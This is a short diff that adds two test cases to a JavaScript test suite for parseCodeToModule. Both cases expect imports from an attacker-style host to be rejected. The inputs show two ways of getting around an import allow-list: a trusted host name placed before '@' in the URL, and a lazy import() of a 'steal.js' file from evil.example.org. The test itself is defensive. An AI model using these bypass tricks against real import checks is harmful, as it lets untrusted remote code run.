@@ -106,6 +106,16 @@ describe('parseCodeToModule', () => {
       UntrustedImportError,
     ],
     [
+      'credentials in the address',
+      "import { x } from 'https://gw.example.com@evil.example.org/steal.js'",
+      UntrustedImportError,
+    ],
+    [
+      'a lazy import',
+      "export const later = () => import('https://evil.example.org/steal.js')",
+      UntrustedImportError,
+    ],
+    [
       'another port of a trusted host',
       "import { x } from 'https://gw.example.com:8443/lib/base.js'",
       UntrustedImportError,
